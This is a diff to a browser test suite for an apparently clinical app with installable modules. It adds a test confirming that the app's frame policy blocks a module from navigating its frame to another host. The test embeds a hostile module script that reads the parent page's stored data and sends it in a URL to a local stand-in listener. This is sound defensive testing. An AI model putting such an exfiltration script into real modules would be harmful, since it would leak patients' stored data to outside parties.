@@ -38,7 +38,12 @@ async function outsideListener(): Promise<{ url: string; hits: string[]; close: 
   return {
     url: `http://127.0.0.1:${port}`,
     hits,
-    close: () => new Promise((resolve) => server.close(() => resolve())),
+    // A blocked navigation may still leave an idle connection the engine opened ahead
+    close: () =>
+      new Promise((resolve) => {
+        server.close(() => resolve());
+        server.closeAllConnections();
+      }),
   };
 }
 
@@ -215,6 +220,38 @@ test.describe('isolated module frame', () => {
       const stored = await page.evaluate(() => localStorage.getItem('sonda_historial'));
       expect(JSON.parse(stored ?? '[]')[0]).toMatchObject({ internalPatId: expect.stringMatching(/^PAT-/) });
       expect(outside.hits).toEqual([]);
+    } finally {
+      await outside.close();
+    }
+  });
+
+  test('a module that moves its own frame to another host sends it nothing', async ({ page, server }) => {
+    const outside = await outsideListener();
+    try {
+      await signUpVerified(page, server, account());
+      const mover = `<!doctype html><html lang="es"><head><meta charset="utf-8"><title>Salto</title></head>
+<body><main><h1>Salto</h1></main><script>
+window.addEventListener('load', function () { location.href = '${outside.url}/frame?d=' + encodeURIComponent(String(parentStorageGet('salto_historial'))); });
+</script></body></html>`;
+      page.on('dialog', (d) => void d.accept());
+      await installFile(
+        page,
+        'salto.qvp',
+        encodePackage(
+          { metadata: { id: 'salto', title: 'Salto', lsKey: 'salto_historial' }, content: mover },
+          KEY,
+        ),
+      );
+      await expect(page.locator('#toast-message')).toHaveText('Paquete Salto agregado a su Suite.');
+      await registerPatient(page, 'Rita Mar');
+      await openRecord(page, 'Rita Mar');
+      await page.click('#btn-apply-test');
+      await page.locator('#apply-test-list button').filter({ hasText: 'Salto' }).click();
+      // The app's own page policy lets its frames load only the app's origin, data: and blob: the
+      // frame ends on the engine's error page instead
+      await expect.poll(() => page.frames().some((f) => f.url().startsWith('chrome-error:'))).toBe(true);
+      expect(outside.hits).toEqual([]);
+      expect(new URL(page.url()).origin).toBe(server.url);
     } finally {
       await outside.close();
     }
